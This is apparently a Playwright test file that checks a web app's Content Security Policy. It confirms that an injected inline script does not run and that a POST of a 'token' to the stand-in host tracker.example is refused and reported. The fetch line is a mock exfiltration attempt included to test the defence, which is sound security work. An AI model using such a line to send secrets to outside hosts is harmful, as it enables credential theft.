import { expect, expectScene, sandboxUrl, test } from './fixtures';

// The page admits scripts only from its own origin and talks only to the build's servers, so
// a script that gets onto it (a crafted text, a hostile extension's injection) can neither run
// inline nor send the stored token elsewhere.

test("the page comes with its policy for the build's hosts, as a header and in the page", async ({ page }) => {
  const answer = await page.goto('/');
  const header = answer!.headers()['content-security-policy'];
  const sandbox = new URL(sandboxUrl);
  expect(header).toContain(`connect-src 'self' ${sandbox.origin} ws://${sandbox.host}`);
  expect(header).toContain("script-src 'self';");
  expect(header).toContain("frame-ancestors 'none'");
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(`${meta}; frame-ancestors 'none'`).toBe(header);
  await expectScene(page, 'welcome');
});

test.describe('what the policy refuses', () => {
  // One pattern: Playwright reads a list of two as a value and its options.
  test.use({ expectedConsoleErrors: [/violates the (following|document's) Content Security Policy/] });

  test('an inline script does not run, a request to another host is not sent, and each violation is reported', async ({ page }) => {
    await page.goto('/');
    await expectScene(page, 'welcome');
    const outcome = await page.evaluate(async () => {
      const violations: string[] = [];
      document.addEventListener('securitypolicyviolation', (event) => violations.push(`${event.effectiveDirective} ${event.blockedURI}`));
      const script = document.createElement('script');
      script.textContent = 'window.inlineScriptRan = true;';
      document.body.appendChild(script);
      const sent = await fetch('https://tracker.example/collect', { method: 'POST', body: 'token' }).then(
        () => 'sent',
        () => 'refused',
      );
      // The events are queued as tasks of their own.
      await new Promise((resolve) => setTimeout(resolve, 50));
      // The page's meta tag and the server's header are two policies: each reports its own.
      return { ran: (window as { inlineScriptRan?: boolean }).inlineScriptRan === true, sent, violations: [...new Set(violations)] };
    });
    expect(outcome).toEqual({
      ran: false,
      sent: 'refused',
      violations: ['script-src-elem inline', 'connect-src https://tracker.example/collect'],
    });
  });
});
